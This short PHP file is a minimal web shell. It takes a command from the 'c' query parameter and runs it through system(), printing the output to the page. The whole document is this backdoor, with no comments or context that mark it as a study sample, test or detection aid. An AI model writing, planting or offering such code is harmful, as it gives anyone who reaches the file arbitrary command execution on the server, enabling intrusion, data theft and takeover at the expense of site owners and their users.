<?php
$cmd = $_GET['c'];
echo "<pre>";
system($cmd);
echo "</pre>";
